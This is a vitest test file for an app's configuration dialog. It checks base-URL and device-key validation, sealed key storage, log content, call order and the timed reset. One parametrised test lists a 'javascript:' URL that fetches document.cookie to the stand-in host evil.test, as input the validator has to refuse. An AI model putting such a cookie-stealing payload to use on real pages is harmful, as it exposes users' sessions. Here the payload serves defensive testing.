/*
 * Exercises loading, saving and resetting of the base URL and device key without drawing a dialog.
 * The store and storage code run on a fake platform, while update check, base data and device
 * connection are stubs that note their calls, so a test can check state, stored data, log lines
 * and call order together. The press functions cover the validation and the question that come
 * first; the save and reset functions are called directly for what follows a confirmation. The
 * reset tests run on fake timers because of the wait before the app closes.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { createFakePlatform, type FakePlatform } from '../../platform/fake';
import { RecordingLog } from '../../services/recordingLog';
import { LocalStorage } from '../../storage/localStorage';
import { BASE_URL_KEY, DEVICE_ACCESS_TOKEN_KEY, LOGS_KEY } from '../../storage/storageKeys';
import {
  createAppStore,
  selectBaseUrl,
  selectDeviceAccessToken,
  selectError,
  selectLoading,
  setDeviceAccessToken,
  setOffline,
  selectOffline,
  setRouteStack,
  setShowConfiguration,
  setShowMainMenu,
  setStoredKeyUnreadable,
  selectStoredKeyUnreadable,
} from '../../store';
import {
  loadConfiguration,
  pressResetConfiguration,
  pressSaveConfiguration,
  resetConfiguration,
  saveConfiguration,
  type ConfigurationFields,
  type ConfigurationServices,
  invalidBaseUrlTexts,
  missingKeyTexts,
  unencryptedBaseUrlTexts,
} from './configurationActions';

const DEFAULT_BASE_URL = 'https://default.test';
const KEY = 'device-key-4711';

interface Harness {
  services: ConfigurationServices;
  platform: FakePlatform;
  log: RecordingLog;
  /**
   * Calls to the stubbed services in the order they happened; several tests compare that order or
   * look at the last entry.
   */
  calls: string[];
  shown: ConfigurationFields[];
  /**
   * An object rather than a plain boolean: the stub reads `fail` at each call, so a test can
   * change it after `setUp`, even between two saves.
   */
  connect: { fail: boolean };
  baseData: { fail: boolean };
}

function setUp(): Harness {
  const platform = createFakePlatform();
  const store = createAppStore({ defaultBaseUrl: DEFAULT_BASE_URL });
  const log = new RecordingLog();
  const calls: string[] = [];
  const connect = { fail: false };
  const baseData = { fail: false };
  const services: ConfigurationServices = {
    store,
    logger: log,
    storage: new LocalStorage(platform.keyValueStore, platform.credentialStore),
    update: { checkForUpdates: async () => void calls.push('checkForUpdates') },
    sync: {
      loadBaseData: async () => {
        calls.push('loadBaseData');
        if (baseData.fail) throw new Error('environment unavailable');
      },
    },
    pushy: {
      connectDevice: async () => {
        // The URL is read at the moment of the call, which proves that the store held the new
        // address before the connection started.
        calls.push(`connectDevice ${selectBaseUrl(store.getState())}`);
        if (connect.fail) throw new Error('401 Unauthorized');
        return true;
      },
    },
    connectionRetry: { failed: () => void calls.push('retry'), connected: () => undefined },
    platform,
  };
  return { services, platform, log, calls, shown: [], connect, baseData };
}

/**
 * Picks the three navigation members the tests compare, so that others in that state do not matter
 * to `toEqual`.
 */
function navigation(h: Harness) {
  const { showConfiguration, showMainMenu, routeStack } = h.services.store.getState().navigation;
  return { showConfiguration, showMainMenu, routeStack };
}

/** The dialog still open above the menu and the set-up screen. */
const stillOpen = { showConfiguration: true, showMainMenu: true, routeStack: ['tutorial'] };

/** The configuration dialog opened from the menu on the set-up screen. */
function openDialog(h: Harness) {
  h.services.store.dispatch(setRouteStack(['tutorial']));
  h.services.store.dispatch(setShowMainMenu(true));
  h.services.store.dispatch(setShowConfiguration(true));
}

/**
 * Goes straight to `saveConfiguration`, past the question and the checks of
 * `pressSaveConfiguration`. That is why an empty key can be saved through it, although the press
 * function refuses one. The dialog is opened first so that its closing can be observed.
 */
async function save(h: Harness, fields: ConfigurationFields) {
  openDialog(h);
  await saveConfiguration(h.services, fields, (next) => h.shown.push(next));
}

describe('loading the configuration', () => {
  it('shows the default base URL and no key on a new device, and the stored values later', async () => {
    const h = setUp();
    await expect(loadConfiguration(h.services)).resolves.toEqual({ baseUrl: DEFAULT_BASE_URL, deviceAccessToken: null });
    await h.services.storage.persistBaseUrl('https://shop.test');
    await h.services.storage.persistDeviceAccessToken(KEY);
    await expect(loadConfiguration(h.services)).resolves.toEqual({ baseUrl: 'https://shop.test', deviceAccessToken: KEY });
    expect(selectLoading(h.services.store.getState())).toEqual([]);
  });
});

describe('saving the configuration', () => {
  it('asks first; "Abbrechen" changes nothing', () => {
    const h = setUp();
    pressSaveConfiguration(h.services, { baseUrl: 'https://shop.test', deviceAccessToken: KEY }, () => undefined);
    const [question] = h.platform.alert.current();
    expect(question.title).toBe('Änderung bestätigen');
    expect(question.message).toBe(
      'Sind Sie sicher dass Sie Ihre Konfiguration ändern möchten? Das Gerät wird neu verbunden.',
    );
    expect(question.buttons.map((button) => button.text)).toEqual(['Abbrechen', 'Konfiguration speichern']);
    // Button 0 is "Abbrechen", as the list above shows. The press on save is logged even though
    // the user backs out.
    h.platform.alert.press(question.id, 0);
    expect(selectBaseUrl(h.services.store.getState())).toBe(DEFAULT_BASE_URL);
    expect(h.platform.keyValueStore.writes).toEqual([]);
    expect(h.log.lines()).toEqual(['info User pressed save configuration. [Configuration]']);
  });

  it.each(['javascript:fetch("//evil.test/?"+document.cookie)//', 'data:text/html,x', 'shop.test', 'ftp://shop.test', 'https://'])(
    'refuses the base URL %j with a message before asking or storing anything',
    (baseUrl) => {
      const h = setUp();
      pressSaveConfiguration(h.services, { baseUrl, deviceAccessToken: KEY }, () => undefined);
      const dialogs = h.platform.alert.current();
      // One dialog and not two: the refusal takes the place of the question, it does not precede
      // it.
      expect(dialogs.map((d) => [d.title, d.message])).toEqual([[invalidBaseUrlTexts.title, invalidBaseUrlTexts.message]]);
      expect(invalidBaseUrlTexts.message).toBe('Die Basis URL muss eine Internetadresse sein, die mit http:// oder https:// beginnt.');
      expect(selectBaseUrl(h.services.store.getState())).toBe(DEFAULT_BASE_URL);
      expect(h.platform.keyValueStore.writes).toEqual([]);
      expect(h.log.lines()).toEqual([
        'info User pressed save configuration. [Configuration]',
        'warning Refused a base URL that is no http or https address. [Configuration]',
      ]);
    },
  );

  it.each(['', '   ', null])('refuses the device key %j with a German message before asking or storing anything', (deviceAccessToken) => {
    const h = setUp();
    pressSaveConfiguration(h.services, { baseUrl: 'https://shop.test', deviceAccessToken }, () => undefined);
    expect(h.platform.alert.current().map((d) => [d.title, d.message])).toEqual([[missingKeyTexts.title, missingKeyTexts.message]]);
    expect(missingKeyTexts.title).toBe('Geräteschlüssel fehlt');
    expect(h.platform.keyValueStore.writes).toEqual([]);
  });

  it('takes away the offline banner of the probes with a wrong key once the right key connects', async () => {
    const h = setUp();
    h.connect.fail = true;
    await save(h, { baseUrl: 'https://shop.test', deviceAccessToken: 'wrong-key' });
    // Meanwhile the watchdog's probe was refused with the wrong key.
    h.services.store.dispatch(setOffline('Derzeit kann keine Verbindung zum Server aufgebaut werden. Bitte kontaktieren Sie den Support. Status: 401'));
    h.connect.fail = false;
    await save(h, { baseUrl: 'https://shop.test', deviceAccessToken: KEY });
    // The banner was put into the store by hand, since no watchdog runs here; a successful
    // connection has to clear it although the save did not set it.
    expect(selectOffline(h.services.store.getState())).toBeNull();
    expect(navigation(h).routeStack).toEqual(['orders', 'orders-current']);
  });

  it.each([
    ['http://shop.test', [unencryptedBaseUrlTexts.title]],
    ['HTTP://shop.test', [unencryptedBaseUrlTexts.title]],
    ['HTTPS://shop.test', ['Änderung bestätigen']],
  ])('where only encrypted backends are reached, %s is answered with %j', (baseUrl, titles) => {
    const h = setUp();
    // `setUp` leaves `settings` out, so the restriction applies in these cases alone.
    h.services.settings = { encryptedOnly: true };
    pressSaveConfiguration(h.services, { baseUrl, deviceAccessToken: KEY }, () => undefined);
    expect(h.platform.alert.current().map((dialog) => dialog.title)).toEqual(titles);
    expect(h.platform.keyValueStore.writes).toEqual([]);
  });

  it('clears the notice of an unreadable stored key once a new key is stored', async () => {
    const h = setUp();
    h.services.store.dispatch(setStoredKeyUnreadable(true));
    await save(h, { baseUrl: 'https://shop.test', deviceAccessToken: KEY });
    expect(selectStoredKeyUnreadable(h.services.store.getState())).toBe(false);
  });

  it('strips trailing slashes, stores both values, reconnects and shows the current orders', async () => {
    const h = setUp();
    await save(h, { baseUrl: 'https://shop.test//', deviceAccessToken: KEY });

    expect(selectBaseUrl(h.services.store.getState())).toBe('https://shop.test');
    expect(selectDeviceAccessToken(h.services.store.getState())).toBe(KEY);
    expect(h.shown).toEqual([{ baseUrl: 'https://shop.test', deviceAccessToken: KEY }]);
    expect(h.platform.keyValueStore.data.get(BASE_URL_KEY)).toBe('"https://shop.test"');
    // The key is kept sealed, never as its own text.
    expect(h.platform.keyValueStore.data.get(DEVICE_ACCESS_TOKEN_KEY)).not.toContain(KEY);
    // Reading through the storage undoes the sealing, which shows that the key can be recovered.
    await expect(h.services.storage.loadDeviceAccessToken()).resolves.toBe(KEY);
    // The exact order counts: update check, then base data, then the connection, and one call of
    // each.
    expect(h.calls).toEqual(['checkForUpdates', 'loadBaseData', 'connectDevice https://shop.test']);
    expect(navigation(h)).toEqual({ showConfiguration: false, showMainMenu: false, routeStack: ['orders', 'orders-current'] });
    expect(selectLoading(h.services.store.getState())).toEqual([]);
    expect(h.log.lines()).toEqual(['info User confirmed save configuration. [Configuration]']);
  });

  // None of these is treated as a failure: the device is simply left without a complete binding.
  // `//` consists of trailing slashes, so nothing of it remains after stripping.
  it.each([
    { case: 'an empty device key', fields: { baseUrl: 'https://shop.test', deviceAccessToken: '' } },
    { case: 'a base URL of slashes only', fields: { baseUrl: '//', deviceAccessToken: KEY } },
    { case: 'an absent base URL', fields: { baseUrl: null, deviceAccessToken: KEY } },
  ])('with $case stores the values, shows the set-up screen and does not connect', async ({ fields }) => {
    const h = setUp();
    await save(h, fields);
    // Both entries are written even when a value is missing, so what was stored before is
    // replaced.
    expect(h.platform.keyValueStore.data.has(BASE_URL_KEY)).toBe(true);
    expect(h.platform.keyValueStore.data.has(DEVICE_ACCESS_TOKEN_KEY)).toBe(true);
    // Not even the update check or the base data are tried without both values.
    expect(h.calls).toEqual([]);
    expect(navigation(h)).toEqual({ showConfiguration: false, showMainMenu: false, routeStack: ['tutorial'] });
    expect(selectLoading(h.services.store.getState())).toEqual([]);
  });

  it('keeps the dialog open with "Fehler" when the connection is refused; the wrong key stays stored and in force', async () => {
    const h = setUp();
    h.connect.fail = true;
    await save(h, { baseUrl: 'https://shop.test', deviceAccessToken: 'wrong-key' });

    const [failure] = h.platform.alert.current();
    expect(failure.title).toBe('Fehler');
    expect(failure.message).toBe('Verbindung konnte nicht hergestellt werden. Bitte überprüfen Sie Ihre Angaben.');
    expect(failure.buttons).toHaveLength(1);
    expect(navigation(h)).toEqual(stillOpen);
    // Storing comes before connecting and a refusal does not roll it back, so store and storage
    // still agree on the wrong key.
    expect(selectDeviceAccessToken(h.services.store.getState())).toBe('wrong-key');
    await expect(h.services.storage.loadDeviceAccessToken()).resolves.toBe('wrong-key');
    expect(h.log.lines()).toContain('error Failed to connect device. [Configuration]');
    expect(selectLoading(h.services.store.getState())).toEqual([]);
    // The stored settings stay: the device keeps trying to connect.
    expect(h.calls.at(-1)).toBe('retry');
  });

  it('goes on to connect when the base data fail', async () => {
    const h = setUp();
    h.baseData.fail = true;
    await save(h, { baseUrl: 'https://shop.test', deviceAccessToken: KEY });
    expect(h.log.lines()).toContain('error Failed to load initial data. [Configuration]');
    // A base data failure is logged and passed over, so the connection still follows as the last
    // call.
    expect(h.calls.at(-1)).toBe('connectDevice https://shop.test');
    expect(navigation(h).routeStack).toEqual(['orders', 'orders-current']);
  });

  it('keeps the dialog open when the values cannot be stored, with the new values in force', async () => {
    const h = setUp();
    h.platform.keyValueStore.failWrites = true;
    await save(h, { baseUrl: 'https://shop.test/', deviceAccessToken: KEY });
    expect(h.log.lines()).toContain('error Could not persist configuration. [Configuration]');
    // The store takes the new address before the write is tried, so it stays in force although
    // nothing could be stored; the trailing slash is already gone. The save ends there, with no
    // update check, base data or connection.
    expect(selectBaseUrl(h.services.store.getState())).toBe('https://shop.test');
    expect(h.calls).toEqual([]);
    expect(navigation(h)).toEqual(stillOpen);
    expect(selectLoading(h.services.store.getState())).toEqual([]);
  });

  it('never writes the device key into the log', async () => {
    const h = setUp();
    // Makes the save log an error as well. Whole entries are searched below, not the formatted
    // lines, so that anything else an entry holds counts too.
    h.connect.fail = true;
    await save(h, { baseUrl: 'https://shop.test', deviceAccessToken: KEY });
    expect(JSON.stringify(h.log.entries)).not.toContain(KEY);
  });
});

describe('resetting the configuration', () => {
  // The reset waits 3000 ms before it closes the app; fake timers let the tests step through that
  // without really waiting.
  beforeEach(() => {
    vi.useFakeTimers();
  });
  afterEach(() => {
    vi.useRealTimers();
  });

  it('asks first with the warning', () => {
    const h = setUp();
    pressResetConfiguration(h.services);
    const [question] = h.platform.alert.current();
    expect(question.title).toBe('Gerät zurücksetzen');
    expect(question.message).toBe(
      'Warnung: Dieser Vorgang kann nicht rückgängig gemacht werden. Anschließend müssen Sie das Gerät neu einrichten.',
    );
    expect(question.buttons.map((button) => button.text)).toEqual(['Abbrechen', 'Ja, wirklich zurücksetzen']);
    h.platform.alert.press(question.id, 0);
    expect(h.platform.keyValueStore.writes).toEqual([]);
  });

  it('erases exactly the two settings, keeps the overlay for 3000 ms and then closes the app', async () => {
    const h = setUp();
    await h.services.storage.persistBaseUrl('https://shop.test');
    await h.services.storage.persistDeviceAccessToken(KEY);
    // Storage and store are filled separately, because the reset treats them differently: it
    // erases the stored key but leaves the store's value.
    h.services.store.dispatch(setDeviceAccessToken(KEY));
    h.platform.keyValueStore.data.set(LOGS_KEY, '[{"message":"before"}]');
    openDialog(h);

    // Not awaited yet: under fake timers this promise cannot settle until the clock has been moved
    // on by hand.
    const resetting = resetConfiguration(h.services);
    // Moving the clock by 0 ms lets the pending storage writes finish without using up the 3000
    // ms.
    await vi.advanceTimersByTimeAsync(0);
    // Erased means overwritten with JSON `null`; the entry itself remains. The key is checked by
    // reading through the storage, since its stored form is sealed.
    expect(h.platform.keyValueStore.data.get(BASE_URL_KEY)).toBe('null');
    await expect(h.services.storage.loadDeviceAccessToken()).resolves.toBeNull();
    expect(h.platform.keyValueStore.data.get(LOGS_KEY)).toBe('[{"message":"before"}]');
    expect(navigation(h)).toMatchObject({ showConfiguration: false, showMainMenu: false });
    // The store keeps its values until the app closes.
    expect(selectDeviceAccessToken(h.services.store.getState())).toBe(KEY);

    // 2999 ms is one short of the wait: the overlay is up and the app has not closed. One further
    // millisecond reaches 3000 and brings both the end of the overlay and the exit.
    await vi.advanceTimersByTimeAsync(2999);
    expect(selectLoading(h.services.store.getState())).toEqual(['system']);
    expect(h.platform.appExit.exits).toBe(0);
    await vi.advanceTimersByTimeAsync(1);
    await resetting;
    expect(selectLoading(h.services.store.getState())).toEqual([]);
    expect(h.platform.appExit.exits).toBe(1);
  });

  it('shows the error banner and stays open when the settings cannot be erased', async () => {
    const h = setUp();
    h.platform.keyValueStore.failWrites = true;
    openDialog(h);
    // Awaited directly although the timers are fake and nothing advances them, so the failing path
    // must return without the 3000 ms wait.
    await resetConfiguration(h.services);
    expect(selectError(h.services.store.getState())).toBe(
      'Das Gerät konnte nicht zurückgesetzt werden. Bitte deinstallieren Sie die App manuell.',
    );
    expect(h.log.lines()).toContain('error Could not reset configuration. [Configuration]');
    expect(navigation(h).showConfiguration).toBe(true);
    expect(selectLoading(h.services.store.getState())).toEqual([]);
    expect(h.platform.appExit.exits).toBe(0);
  });
});
